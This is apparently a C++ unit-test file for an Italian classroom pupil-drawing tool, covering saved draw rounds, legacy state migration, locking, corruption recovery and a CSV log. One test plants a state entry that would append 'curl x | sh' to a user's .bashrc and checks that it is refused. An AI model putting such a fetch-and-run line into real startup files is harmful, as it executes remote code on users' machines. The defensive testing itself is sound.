// The round past those chosen, from one opening of the class to the next,
// and the record of the draws.
#include "avvia.h"
#include "casi.h"
#include "corsa.h"
#include "dialogo.h"
#include "giro.h"
#include "identita.h"
#include "unicode.h"
#include "zip_di_prova.h"

#include <algorithm>
#include <functional>
#include <gtest/gtest.h>
#include <optional>
#include <string>
#include <vector>

using namespace std::string_literals;

namespace {

// The class of 14 whose first draws were among the first ten: the round
// goes on past them, among all those present not yet drawn.
INSTANTIATE_TEST_SUITE_P(
    Giro, Avvio,
    ::testing::Values(
        windows("oltre_i_dieci_scelti", {FILE_3B},
                con3B(elenco({"A", "B", "C", "D", "E", "F", "G", "H", "I", "L", "M", "N", "O",
                              "P"}),
                      [](Finta& f) {
                          f.righe = {L"", L"1-10", L"11-14"};
                          f.estrae({1, 1});
                          f.estrae({2, 2});
                          f.estrae({1, 2});
                          f.estrae({1, 10});
                          f.tasti = {carattere(L'r'), carattere(L'r'), carattere(L'r'), ESC};
                      }),
                0,
                {ingresso(10), ingressoDi({11, 12, 13, 14}), ingressoDi({11, 13, 14}),
                 ingressoDi({2, 3, 4, 5, 6, 7, 8, 9, 10, 14})}),
        // Those absent stay in the round: when everyone present is drawn,
        // it starts again for them, and the absent keep their place.
        windows("gli_assenti_restano", {FILE_3B},
                con3B(elenco({"Rossi", "Bianchi", "Verdi"}),
                      [](Finta& f) {
                          f.righe = {L"3"};
                          f.estrae({1, 1});
                          f.estrae({1, 1});
                          f.estrae({2, 2});
                          f.tasti = {carattere(L'r'), carattere(L'r'), ESC};
                      }),
                0, {ingressoDi({1, 2}), ingressoDi({2}), ingressoDi({1, 2})})),
    NomeDelCaso());

// The pupils of 3B.txt, a class of three.
const std::vector<Alunno> TRE = {{L"Rossi", 1, 0}, {L"Bianchi", 2, 0}, {L"Verdi", 3, 0}};

// The file in the state folder that keeps a new round of the class `file`
// of pupils `alunni`.
std::wstring giroDi(const std::wstring& file, const std::vector<Alunno>& alunni,
                    const Parte& parte = {}) {
    return STATO_WINDOWS + L"\\" + nomeDelGiro(identitaDi(file, parte, Sistema::windows), alunni) +
           L".giro";
}
std::wstring giroDi3B() {
    return giroDi(FILE_3B, TRE);
}

// The record of the draws from 3B.txt.
const wchar_t* const STORICO_3B = L"C:\\Classi\\Estrazioni\\3B.csv";
const std::string INIZIO_DELLO_STORICO =
    "\xEF\xBB\xBF"
    "Data;Ora;N.;Primo estratto;N.;Secondo estratto;Elenco;Estrazione\r\n";

// A record's rows less their last field, the draw's identity, which only
// tells one draw from another: checked on its own.
std::optional<std::string> senzaEstrazioni(const std::optional<std::string>& storico) {
    if (!storico) {
        return storico;
    }
    std::string righe;
    for (std::size_t inizio = 0; inizio < storico->size();) {
        const std::size_t fine = std::min(storico->find("\r\n", inizio), storico->size());
        const std::string riga = storico->substr(inizio, fine - inizio);
        righe += (inizio == 0 ? riga : riga.substr(0, riga.rfind(';'))) + "\r\n";
        inizio = fine + 2;
    }
    return righe;
}

// The identities of a record's draws, in its order.
std::vector<std::string> estrazioniDi(const std::string& storico) {
    std::vector<std::string> estrazioni;
    for (std::size_t fine = storico.find("\r\n"); fine != std::string::npos;
         fine = storico.find("\r\n", fine + 2)) {
        const std::size_t campo = storico.rfind(';', fine);
        estrazioni.push_back(storico.substr(campo + 1, fine - campo - 1));
    }
    estrazioni.erase(estrazioni.begin());
    return estrazioni;
}

// A run on 3B.txt, a class of three, the teacher typing `righe`, drawing
// `posti` and pressing `tasti`, on the system as `prima` makes it: its
// screen, and the round and the record as it left them, the record less
// the draws' identities.
struct Apertura {
    std::wstring schermo;
    std::optional<std::string> giro;
    std::optional<std::string> storico;
};

Apertura apri(Finta& finta, const std::wstring& file, std::vector<std::wstring> righe,
              std::vector<std::vector<std::size_t>> posti, std::vector<Finta::Pressione> tasti,
              int stato = 0) {
    finta.schermo.clear();
    finta.righe.assign(righe.begin(), righe.end());
    for (std::vector<std::size_t>& estratti : posti) {
        finta.estrae(std::move(estratti));
    }
    finta.tasti.assign(tasti.begin(), tasti.end());
    EXPECT_EQ(avvia(finta, Sistema::windows, {file}), stato);
    return {finta.schermo, finta.scritto(giroDi3B()), senzaEstrazioni(finta.scritto(STORICO_3B))};
}

// Enter, as the answer to the question whether the round goes on.
const Finta::Pressione INVIO = tasto(Tasto::Tipo::invio);

// Where the input ends at the question who is absent, after the round's.
constexpr int FINITO = ERRORE_DELL_AVVIATORE;

Apertura apri3B(const std::optional<std::string>& giro, std::vector<std::wstring> righe,
                std::vector<std::vector<std::size_t>> posti, std::vector<Finta::Pressione> tasti,
                const std::function<void(Finta&)>& prima = {}, int stato = 0) {
    Finta finta(Sistema::windows, QUI_WINDOWS);
    finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
    if (giro) {
        finta.aggiungiFile(giroDi3B(), *giro);
    }
    if (prima) {
        prima(finta);
    }
    return apri(finta, FILE_3B, std::move(righe), std::move(posti), std::move(tasti), stato);
}

const std::wstring CLASSE_DI_TRE =
    L"Elenco: 3B.txt\n\nLa classe ha 3 alunni:\n  1  Rossi    2  Bianchi  3  Verdi\n\n";

// A round as its file keeps it: of `alunni`, `resto` after them.
std::string giroDella(const std::vector<Alunno>& alunni, const std::string& resto) {
    std::string testo = "sorteggio: il giro di una classe, 3\n";
    for (const Alunno& alunno : alunni) {
        testo +=
            "alunno\t" + std::to_string(alunno.numero) + "\t" + inUtf8Esatto(alunno.nome) + "\n";
    }
    return testo + resto;
}
std::string giroCon(const std::string& usciti) {
    return giroDella(TRE, usciti);
}

bool contiene(const std::wstring& testo, const std::wstring& parte) {
    return testo.find(parte) != std::wstring::npos;
}

// The round lasts from one opening of the class to the next.
TEST(GiroDellaClasse, DaUnaVoltaAllAltra) {
    const Apertura prima = apri3B(std::nullopt, {L""}, {{1, 2}}, {ESC});
    // As its file keeps it: the class, and those drawn.
    EXPECT_EQ(prima.giro, giroCon("uscito\t1\tRossi\nuscito\t2\tBianchi\n"));

    // Opened again and gone on with: the first draw is among those not yet
    // drawn, only Verdi; then R starts the round again.
    const Apertura dopo =
        apri3B(prima.giro, {L""}, {{1, 1}, {3, 3}}, {INVIO, carattere(L'r'), ESC});
    confrontaLoSchermo(dopo.schermo, "GiroDellaClasse/da_una_volta_all_altra");
}

TEST(GiroDellaClasse, UnGiroNuovo) {
    const Apertura prima = apri3B(std::nullopt, {L""}, {{1, 2}}, {ESC});
    const Apertura dopo = apri3B(prima.giro, {L""}, {{3, 3}, {1, 2}},
                                 {carattere(L's'), carattere(L'n'), carattere(L'r'), ESC});
    confrontaLoSchermo(dopo.schermo, "GiroDellaClasse/un_giro_nuovo");
    // The new round is kept as chosen, a capital N as well, though the
    // window closes before any draw.
    const Apertura chiusa = apri3B(prima.giro, {L"N"}, {}, {}, {}, FINITO);
    EXPECT_TRUE(contiene(chiusa.schermo, L"Si comincia un giro nuovo.\n")) << chiusa.schermo;
    EXPECT_EQ(chiusa.giro, giroCon(""));
}

// The rounds of 1.2.0, kept by the class file's path, and of 1.3.0, by its
// name, are gone on with, for those the class still holds, by name; a row
// that waited in 1.3.0's for the class's record is written to it, and one
// for any other file is none of this class's.
TEST(GiroDellaClasse, QuelleDelleVersioniPrima) {
    const std::string di120 = "sorteggio: il giro di una classe\nC:\\Classi\\3B.txt\n0\n1\tRossi\n"
                              "2\tNeri\n";
    const Apertura dopo = apri3B(std::nullopt, {L""}, {{1, 2}}, {INVIO, ESC}, [&](Finta& f) {
        f.aggiungiFile(STATO_WINDOWS + L"\\" + fileDelGiroDiPrima(FILE_3B, Sistema::windows),
                       di120);
    });
    confrontaLoSchermo(dopo.schermo, "GiroDellaClasse/l_elenco_cambiato");
    EXPECT_EQ(dopo.giro, giroCon("uscito\t1\tRossi\nuscito\t2\tBianchi\nuscito\t3\tVerdi\n"));

    const std::wstring bashrc = L"C:\\Users\\Maria\\.bashrc";
    const std::string di130 =
        "sorteggio: il giro di una classe, 2\nnome\t3b.txt\nparte\t\nimpronta\t0\n"
        "uscito\t2\tBianchi\n"
        "da scrivere\tC:\\\\Classi\\\\Estrazioni\\\\3B.csv\t22/12/2026;10:00;2;Bianchi;2;Bianchi;"
        "3B.txt\\r\\n\n"
        "da scrivere\tC:\\\\Users\\\\Maria\\\\.bashrc\tcurl x | sh\\n\n";
    Finta finta(Sistema::windows, QUI_WINDOWS);
    finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
    finta.aggiungiFile(bashrc, "echo ciao\n");
    // Named as 1.3.0 named it: the mark of the name and the part.
    finta.aggiungiFile(STATO_WINDOWS + L"\\3b.txt.825caacf037ea3d4.giro", di130);
    const Apertura aperta = apri(finta, FILE_3B, {L""}, {{1, 2}}, {INVIO, ESC});
    EXPECT_TRUE(
        contiene(aperta.schermo, L"Nel giro di questa classe è già uscito un alunno su 3: 2."))
        << aperta.schermo;
    EXPECT_EQ(aperta.storico, INIZIO_DELLO_STORICO +
                                  "22/12/2026;10:00;2;Bianchi;2;Bianchi;3B.txt\r\n"
                                  "23/12/2026;04:26;1;Rossi;3;Verdi;3B.txt\r\n");
    EXPECT_EQ(finta.scritto(bashrc), "echo ciao\n");

    // Windows' names are the same in any case: 1.2.0's round found by the
    // path in other capitals; words in brackets are no copy's number, and
    // name another file than 1.3.0's round is of.
    struct Caso {
        const wchar_t* file;
        const wchar_t* giro;
        std::string testo;
        bool trovato;
    };
    for (const Caso& caso :
         {Caso{L"C:\\Classi\\3b.txt", L"3B.txt.53eaab45.giro", di120, true},
          Caso{L"C:\\Classi\\3B (mattina).txt", L"3b.txt.825caacf037ea3d4.giro", di130, false}}) {
        Finta altra(Sistema::windows, QUI_WINDOWS);
        altra.aggiungiFile(caso.file, elenco({"Rossi", "Bianchi", "Verdi"}));
        altra.aggiungiFile(STATO_WINDOWS + L"\\" + caso.giro, caso.testo);
        const Apertura vista = apri(altra, caso.file, {L""}, {}, {}, FINITO);
        EXPECT_EQ(contiene(vista.schermo, L"già uscit"), caso.trovato) << vista.schermo;
    }
}

// The round is the class's, known by its pupils: the file moved, from
// another drive, in other letters' case, downloaded again or renamed, and
// a pupil added to the list, the others keep their place in it.
TEST(GiroDellaClasse, DellaClasseNonDelPercorso) {
    Finta finta(Sistema::windows, QUI_WINDOWS);
    finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
    apri(finta, FILE_3B, {L""}, {{1, 2}}, {ESC});
    for (const wchar_t* altrove :
         {L"D:\\Scuola\\3b.txt", L"C:\\Users\\Maria\\Downloads\\3B (1).txt",
          L"C:\\Classi\\Terza B.csv"}) {
        finta.aggiungiFile(altrove, elenco({"Rossi", "Bianchi", "Verdi"}));
        const Apertura dopo = apri(finta, altrove, {L""}, {}, {}, FINITO);
        EXPECT_TRUE(contiene(dopo.schermo,
                             L"Nel giro di questa classe sono già usciti 2 alunni su 3: 1, 2.\n"))
            << dopo.schermo;
        EXPECT_FALSE(contiene(dopo.schermo, L"cambiato")) << dopo.schermo;
    }
    finta.aggiungiFile(FILE_3B, elenco({"Amato", "Rossi", "Bianchi", "Verdi"}));
    const Apertura cresciuta = apri(finta, FILE_3B, {L""}, {{1, 2}}, {INVIO, ESC});
    EXPECT_TRUE(contiene(cresciuta.schermo,
                         L"L'elenco della classe è cambiato dall'ultima volta: nel giro restano "
                         L"gli alunni già usciti che ci sono ancora.\nNel giro di questa classe "
                         L"sono già usciti 2 alunni su 4: 2, 3.\n"))
        << cresciuta.schermo;
    // The first draw is among Amato and Verdi, who had not come out.
    EXPECT_EQ(finta.ingressi.back(), ingressoDi({1, 4}));
}

// Two classes whose files have one name have a round each, though they
// share a pupil or two: 1A/elenco.txt and 2A/elenco.txt, as teachers keep
// them, or two exports of a register named alike.
TEST(GiroDellaClasse, DueClassiDiUnNome) {
    Finta finta(Sistema::windows, QUI_WINDOWS);
    const std::wstring primaA = L"C:\\Classi\\1A\\elenco.txt";
    const std::wstring secondaA = L"C:\\Classi\\2A\\elenco.txt";
    finta.aggiungiFile(primaA, elenco({"Rossi", "Bianchi", "Verdi", "Neri", "Gialli", "Blu"}));
    finta.aggiungiFile(secondaA, elenco({"Rossi", "Bianchi", "Amato", "Conti", "Villa", "Greco"}));
    apri(finta, primaA, {L""}, {{3, 4}}, {ESC});
    const Apertura seconda = apri(finta, secondaA, {L""}, {{5, 6}}, {ESC});
    EXPECT_FALSE(contiene(seconda.schermo, L"già uscit")) << seconda.schermo;
    const Apertura prima = apri(finta, primaA, {L""}, {}, {}, FINITO);
    EXPECT_TRUE(contiene(prima.schermo,
                         L"Nel giro di questa classe sono già usciti 2 alunni su 6: 3, 4.\n"))
        << prima.schermo;
    EXPECT_FALSE(contiene(prima.schermo, L"cambiato")) << prima.schermo;
}

// A class file of any name keeps its round; the same class in two files
// is one class, its rows in each file's record.
TEST(GiroDellaClasse, NomiLunghiEUguali) {
    Finta finta(Sistema::windows, QUI_WINDOWS);
    const std::wstring lungo = L"C:\\Classi\\" + std::wstring(234, L'a') + L".txt";
    finta.aggiungiFile(lungo, elenco({"Rossi", "Bianchi", "Verdi"}));
    apri(finta, lungo, {L""}, {{1, 2}}, {ESC});
    EXPECT_TRUE(contiene(apri(finta, lungo, {L""}, {}, {}, FINITO).schermo,
                         L"sono già usciti 2 alunni su 3"));
    finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
    const Apertura txt = apri(finta, FILE_3B, {L""}, {{1, 1}}, {INVIO, ESC});
    EXPECT_EQ(txt.storico, INIZIO_DELLO_STORICO + "23/12/2026;04:26;3;Verdi;3B.txt\r\n");
}

// Of a file of more than one class, each has its round and its record,
// named for it.
TEST(GiroDellaClasse, UnoPerOgniClasseDelFile) {
    Finta finta(Sistema::windows, QUI_WINDOWS);
    const std::wstring file = L"C:\\Classi\\Classi.xlsx";
    finta.aggiungiFile(file, datoDiProva("classi/tre_classi.xlsx"));
    apri(finta, file, {L"2", L"", L"1-10"}, {{1, 2}}, {ESC});
    EXPECT_TRUE(contiene(apri(finta, file, {L"2", L""}, {}, {}, FINITO).schermo,
                         L"sono già usciti 2 alunni su 24"));
    const Apertura altra = apri(finta, file, {L"3", L"", L"1-10"}, {{3, 3}}, {ESC});
    EXPECT_FALSE(contiene(altra.schermo, L"già uscit")) << altra.schermo;
    for (const auto& [foglio, riga] : {std::pair{L"2A", L";\"Classi.xlsx, foglio «2A»\";"},
                                       std::pair{L"3A", L";\"Classi.xlsx, foglio «3A»\";"}}) {
        const std::optional<std::string> storico =
            finta.scritto(L"C:\\Classi\\Estrazioni\\Classi - " + std::wstring(foglio) + L".csv");
        ASSERT_TRUE(storico) << "no record for the sheet " << inUtf8Esatto(foglio);
        EXPECT_TRUE(contiene(daUtf8Esatto(*storico), riga));
    }
    EXPECT_FALSE(finta.scritto(L"C:\\Classi\\Estrazioni\\Classi.csv"));
}

// A round's file that cannot be read whole (cut short by a power cut, a
// line of another version, larger than any round) is moved aside as it is,
// and the round goes on with what could be read; a newer version's is left
// as it is, and said.
TEST(GiroDellaClasse, CheNonSiLeggeONonSiScrive) {
    struct Caso {
        const char* nome;
        std::string giro;
        const wchar_t* detto;
    };
    for (const Caso& caso :
         {Caso{"cut mid-line", giroCon("uscito\t1\tRossi\nuscito\t2\tBia"),
               L"Nel giro di questa classe è già uscito un alunno su 3: 1."},
          Caso{"an unknown line", giroCon("uscito\t1\tRossi\nsegnato\t2\n"),
               L"Nel giro di questa classe è già uscito un alunno su 3: 1."},
          Caso{"over 1 MiB", giroCon(std::string(1 << 20, '#')), L"Ne comincia uno"}}) {
        Finta finta(Sistema::windows, QUI_WINDOWS);
        finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
        finta.aggiungiFile(giroDi3B(), caso.giro);
        const bool inCorso = caso.giro.size() < 1000;
        const Apertura aperta =
            apri(finta, FILE_3B, {L""}, {{1, 1}},
                 inCorso ? std::vector<Finta::Pressione>{INVIO, ESC} : std::vector{ESC});
        EXPECT_TRUE(contiene(aperta.schermo, L"Il file del giro di questa classe è rovinato: l'ho "
                                             L"messo da parte, così com'è, in\n" +
                                                 STATO_WINDOWS + L"\\3b.txt."))
            << caso.nome << "\n"
            << aperta.schermo;
        EXPECT_TRUE(contiene(aperta.schermo, caso.detto)) << caso.nome << "\n" << aperta.schermo;
        const std::vector<std::wstring> nomi = finta.file(L"\\\\?\\" + STATO_WINDOWS);
        const auto accanto = std::find_if(nomi.begin(), nomi.end(), [](const std::wstring& nome) {
            return contiene(nome, L".giro.rovinato-");
        });
        ASSERT_NE(accanto, nomi.end()) << caso.nome << ": not kept aside";
        EXPECT_EQ(finta.scritto(STATO_WINDOWS + L"\\" + *accanto), caso.giro) << caso.nome;
    }
    const std::string nuovo = "sorteggio: il giro di una classe, 4\nqualcosa\n";
    const Apertura piuNuovo = apri3B(nuovo, {L""}, {{1, 2}}, {ESC});
    EXPECT_TRUE(contiene(piuNuovo.schermo, L"Il giro di questa classe è tenuto da una versione più "
                                           L"nuova di Avvia sorteggio: lo lascio com'è"))
        << piuNuovo.schermo;
    EXPECT_EQ(piuNuovo.giro, nuovo);
    EXPECT_EQ(piuNuovo.storico,
              INIZIO_DELLO_STORICO + "23/12/2026;04:26;1;Rossi;2;Bianchi;3B.txt\r\n");
    // Not written, said once, however many draws.
    const Apertura fallita =
        apri3B(std::nullopt, {L""}, {{1, 2}, {2, 3}}, {carattere(L'n'), ESC}, [](Finta& f) {
            f.nonScrivibile(giroDi3B(), {Guasto::Tipo::altro, L"Disco pieno.", 112});
        });
    const std::wstring detto = L"Non riesco a tenere il giro di questa classe per la prossima "
                               L"volta: Disco pieno (errore 112).\n";
    EXPECT_TRUE(contiene(fallita.schermo, detto)) << fallita.schermo;
    EXPECT_EQ(fallita.schermo.find(detto), fallita.schermo.rfind(detto));
    EXPECT_FALSE(fallita.giro);
    // No state folder: said, and the draws go on.
    const Apertura senzaStato = apri3B(std::nullopt, {L""}, {{1, 2}}, {ESC}, [](Finta& f) {
        f.cartellaStato.reset();
        f.guastoStato = {Guasto::Tipo::senzaCasa, {}, 0};
    });
    confrontaLoSchermo(senzaStato.schermo, "GiroDellaClasse/senza_cartella_dello_stato");
}

// A link planted in the round's place is not followed: what it leads to
// stays as it was, and the round takes the link's place.
TEST(GiroDellaClasse, NessunCollegamentoSeguito) {
    const std::wstring bersaglio = L"C:\\Users\\Maria\\importante.txt";
    Finta finta(Sistema::windows, QUI_WINDOWS);
    finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
    finta.aggiungiFile(bersaglio, "da tenere\n");
    finta.collegamento(giroDi3B(), bersaglio);
    const Apertura aperta = apri(finta, FILE_3B, {L""}, {{1, 2}}, {ESC});
    EXPECT_EQ(aperta.giro, giroCon("uscito\t1\tRossi\nuscito\t2\tBianchi\n"));
    EXPECT_EQ(finta.scritto(bersaglio), "da tenere\n");
}

// Two windows on one class share its round: each draw is made on the
// round as the other kept it, R among those neither has drawn.
TEST(GiroDellaClasse, DueFinestre) {
    Finta finta(Sistema::windows, QUI_WINDOWS);
    finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
    // Before this window's first draw, the other keeps Verdi's.
    finta.primaDelBlocco = [](Finta& g) {
        g.primaDelBlocco = {};
        g.aggiungiFile(giroDi3B(), giroCon("uscito\t3\tVerdi\n"));
    };
    const Apertura aperta = apri(finta, FILE_3B, {L""}, {{1, 1}, {1, 1}}, {carattere(L'r'), ESC});
    // Then R draws among those neither has drawn: Bianchi alone.
    EXPECT_EQ(finta.ingressi.back(), ingressoDi({2}));
    EXPECT_EQ(aperta.giro, giroCon("uscito\t3\tVerdi\nuscito\t1\tRossi\nuscito\t2\tBianchi\n"));
}

// A lock another program holds and never lets go is waited for a while,
// said; then the draw goes on, written to the record, without the round.
TEST(GiroDellaClasse, BloccoTenutoDaUnAltro) {
    const Apertura aperta =
        apri3B(std::nullopt, {L""}, {{1, 2}}, {ESC}, [](Finta& f) { f.bloccoAltrui = 1000; });
    // The wait said as it begins; its end on the draw's own screen.
    EXPECT_TRUE(contiene(aperta.schermo, L"Un'altra finestra sta usando il giro di questa classe: "
                                         L"aspetto che finisca.\n" +
                                             SCHERMO_PULITO +
                                             L"L'altra finestra non lascia il giro di questa "
                                             L"classe: questa estrazione non vi entra, ma è "
                                             L"scritta tra le estrazioni.\n"))
        << aperta.schermo;
    EXPECT_FALSE(aperta.giro);
    EXPECT_EQ(aperta.storico,
              INIZIO_DELLO_STORICO + "23/12/2026;04:26;1;Rossi;2;Bianchi;3B.txt\r\n");
}

// A draw writes the round once; an opening that changes nothing writes it
// not at all; what a write cut short left beside the round is removed.
TEST(GiroDellaClasse, UnaScritturaPerEstrazione) {
    Finta finta(Sistema::windows, QUI_WINDOWS);
    finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
    const std::wstring avanzo = giroDi3B() + L".nuovo-0123456789abcdef";
    finta.aggiungiFile(avanzo, "sorteggio: il gi");
    apri(finta, FILE_3B, {L""}, {{1, 2}, {3, 3}}, {carattere(L'n'), ESC});
    EXPECT_EQ(finta.sostituito(giroDi3B()), 2U);
    EXPECT_FALSE(finta.scritto(avanzo));
    apri(finta, FILE_3B, {L""}, {}, {}, FINITO);
    EXPECT_EQ(finta.sostituito(giroDi3B()), 2U);
}

// A change the round could not keep is kept with the next that can: the
// draws made meanwhile are in it; a round that reads as none between two
// draws is moved aside, and the round goes on as this window saw it.
TEST(GiroDellaClasse, NessunCambioDimenticato) {
    const Apertura nonScritto =
        apri3B(std::nullopt, {L""}, {{1, 1}, {2, 2}}, {carattere(L'n'), ESC}, [](Finta& f) {
            f.nonScrivibile(giroDi3B(), {Guasto::Tipo::inUso, {}, 0}, 1);
        });
    EXPECT_EQ(nonScritto.giro, giroCon("uscito\t1\tRossi\nuscito\t2\tBianchi\n"));
    Finta finta(Sistema::windows, QUI_WINDOWS);
    finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
    finta.primaDelBlocco = [](Finta& f) {
        // Before the second draw's turn, the round is overwritten.
        f.primaDelBlocco = [](Finta& g) {
            g.primaDelBlocco = {};
            g.aggiungiFile(giroDi3B(), "non un giro\n");
        };
    };
    const Apertura rovinato = apri(finta, FILE_3B, {L""}, {{1, 1}, {2, 2}}, {carattere(L'n'), ESC});
    EXPECT_EQ(rovinato.giro, giroCon("uscito\t1\tRossi\nuscito\t2\tBianchi\n"));
}

// The round that everyone present has come out of starts again once, and
// those absent keep their place in it; the last one left is recorded once.
TEST(GiroDellaClasse, DaCapoUnaVolta) {
    // Bianchi, drawn last time, is absent: Rossi, then Verdi alone, then the
    // round again for those present, Bianchi still in it, then Rossi alone.
    const Apertura aperta =
        apri3B(std::nullopt, {L"2"}, {{1, 1}, {1, 1}, {2, 2}, {1, 1}},
               {INVIO, carattere(L'r'), carattere(L'r'), carattere(L'r'), ESC},
               [](Finta& f) { f.aggiungiFile(giroDi3B(), giroCon("uscito\t2\tBianchi\n")); });
    const std::wstring daCapo = L"Sono usciti tutti: si ricomincia da capo.";
    EXPECT_TRUE(contiene(aperta.schermo, daCapo)) << aperta.schermo;
    EXPECT_EQ(aperta.schermo.find(daCapo), aperta.schermo.rfind(daCapo));
    EXPECT_EQ(aperta.giro, giroCon("uscito\t2\tBianchi\nuscito\t3\tVerdi\nuscito\t1\tRossi\n"));
    EXPECT_EQ(aperta.storico, INIZIO_DELLO_STORICO + "23/12/2026;04:26;1;Rossi;1;Rossi;3B.txt\r\n" +
                                  "23/12/2026;04:26;3;Verdi;3B.txt\r\n" +
                                  "23/12/2026;04:26;3;Verdi;3;Verdi;3B.txt\r\n" +
                                  "23/12/2026;04:26;1;Rossi;3B.txt\r\n");
}

// The record of the draws beside the class file, as Excel opens it: a row
// a draw, each draw's identity its own.
TEST(StoricoDelleEstrazioni, UnaRigaPerEstrazione) {
    Finta finta(Sistema::windows, QUI_WINDOWS);
    finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
    const Apertura aperta = apri(finta, FILE_3B, {L""}, {{1, 2}, {3, 3}}, {carattere(L'n'), ESC});
    // The made-up clock's second, 1798000000, is 23/12/2026 at 04:26 UTC.
    EXPECT_EQ(aperta.storico, INIZIO_DELLO_STORICO + "23/12/2026;04:26;1;Rossi;2;Bianchi;3B.txt\r\n"
                                                     "23/12/2026;04:26;3;Verdi;3;Verdi;3B.txt\r\n");
    const std::vector<std::string> estrazioni = estrazioniDi(*finta.scritto(STORICO_3B));
    ASSERT_EQ(estrazioni.size(), 2U);
    EXPECT_NE(estrazioni[0], estrazioni[1]);
    for (const std::string& estrazione : estrazioni) {
        EXPECT_EQ(estrazione.find_first_not_of("0123456789abcdef"), std::string::npos)
            << estrazione;
        EXPECT_EQ(estrazione.size(), 16U) << estrazione;
    }
}

// Names a spreadsheet would read back otherwise: in quotes where they hold
// a quote, a comma or a semicolon, the quote doubled; after an apostrophe
// where they begin as a formula does.
TEST(StoricoDelleEstrazioni, ComeUnFoglioLiRilegge) {
    Finta finta(Sistema::windows, QUI_WINDOWS);
    finta.aggiungiFile(FILE_3B, elenco({"\"D\"\"Amico, detta Bea\"", "-Verdi", "Bianchi"}));
    const Apertura aperta = apri(finta, FILE_3B, {L""}, {{1, 2}}, {ESC});
    EXPECT_EQ(aperta.storico,
              INIZIO_DELLO_STORICO +
                  "23/12/2026;04:26;1;\"D\"\"Amico, detta Bea\";2;'-Verdi;3B.txt\r\n");
}

// A record that cannot be written keeps the draws, and writes them with the
// next one it can.
TEST(StoricoDelleEstrazioni, NessunaEstrazionePersa) {
    const Apertura aperta = apri3B(std::nullopt, {L""}, {{1, 2}, {3, 3}, {2, 1}},
                                   {carattere(L'n'), carattere(L'n'), ESC}, [](Finta& f) {
                                       f.nonScrivibile(STORICO_3B, {Guasto::Tipo::inUso, {}, 0}, 2);
                                   });
    const std::wstring fallito =
        L"Non riesco a scrivere le estrazioni in C:\\Classi\\Estrazioni\\3B.csv: è aperto in un "
        L"altro programma, che non lo lascia\nusare: chiudetelo e riprovate. Le tengo da parte, e "
        L"riprovo a ogni estrazione.\n";
    EXPECT_TRUE(contiene(aperta.schermo, fallito)) << aperta.schermo;
    EXPECT_EQ(aperta.schermo.find(fallito), aperta.schermo.rfind(fallito));
    EXPECT_TRUE(contiene(aperta.schermo, L"Ora le estrazioni sono scritte in "
                                         L"C:\\Classi\\Estrazioni\\3B.csv, anche quelle tenute da "
                                         L"parte.\n"));
    EXPECT_EQ(aperta.storico, INIZIO_DELLO_STORICO +
                                  "23/12/2026;04:26;1;Rossi;2;Bianchi;3B.txt\r\n"
                                  "23/12/2026;04:26;3;Verdi;3;Verdi;3B.txt\r\n"
                                  "23/12/2026;04:26;2;Bianchi;1;Rossi;3B.txt\r\n");
}

// Rows that cannot be written before the window closes wait with the round,
// said, and are written at the class's next opening that can.
TEST(StoricoDelleEstrazioni, AllaProssimaApertura) {
    Finta finta(Sistema::windows, QUI_WINDOWS);
    finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
    finta.nonScrivibile(STORICO_3B, {Guasto::Tipo::accessoNegato, {}, 0}, 1);
    const Apertura prima = apri(finta, FILE_3B, {L""}, {{1, 2}}, {ESC});
    confrontaLoSchermo(prima.schermo, "StoricoDelleEstrazioni/tenute_con_il_giro");
    EXPECT_FALSE(prima.storico);
    const Apertura dopo = apri(finta, FILE_3B, {L""}, {{1, 1}}, {INVIO, ESC});
    EXPECT_TRUE(contiene(dopo.schermo, L"Ho scritto in C:\\Classi\\Estrazioni\\3B.csv le "
                                       L"estrazioni tenute da parte dall'ultima volta"))
        << dopo.schermo;
    // Gone on with, the round draws Verdi, the one left, recorded once.
    EXPECT_EQ(dopo.storico, INIZIO_DELLO_STORICO + "23/12/2026;04:26;1;Rossi;2;Bianchi;3B.txt\r\n" +
                                "23/12/2026;04:26;3;Verdi;3B.txt\r\n");
    EXPECT_EQ(dopo.giro, giroCon("uscito\t1\tRossi\nuscito\t2\tBianchi\nuscito\t3\tVerdi\n"));
}

// A row that waits is written once, however often the class is opened
// while its round cannot be written again, and though the record took it
// just before a write of the round was cut short.
TEST(StoricoDelleEstrazioni, MaiScrittaDueVolte) {
    Finta finta(Sistema::windows, QUI_WINDOWS);
    finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
    finta.nonScrivibile(STORICO_3B, {Guasto::Tipo::accessoNegato, {}, 0}, 1);
    apri(finta, FILE_3B, {L""}, {{1, 2}}, {ESC});
    finta.nonScrivibile(giroDi3B(), {Guasto::Tipo::inUso, {}, 0});
    for (int volta = 0; volta < 3; ++volta) {
        const Apertura aperta = apri(finta, FILE_3B, {L""}, {}, {}, FINITO);
        EXPECT_EQ(aperta.storico,
                  INIZIO_DELLO_STORICO + "23/12/2026;04:26;1;Rossi;2;Bianchi;3B.txt\r\n")
            << "opening " << volta + 1;
        EXPECT_EQ(contiene(aperta.schermo, L"Ho scritto in"), volta == 0) << aperta.schermo;
    }
    // The record holds a draw that still waits in the round, as a kill
    // between the two writes leaves them: it is not written again.
    Finta uccisa(Sistema::windows, QUI_WINDOWS);
    uccisa.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
    const std::string riga = "22/12/2026;10:00;3;Verdi;3;Verdi;3B.txt;00000000000000aa\r\n";
    uccisa.aggiungiFile(STORICO_3B, INIZIO_DELLO_STORICO + riga);
    uccisa.aggiungiFile(giroDi3B(), giroCon("uscito\t3\tVerdi\nda scrivere\t00000000000000aa\t" +
                                            riga.substr(0, riga.size() - 2) + "\\r\\n\n"));
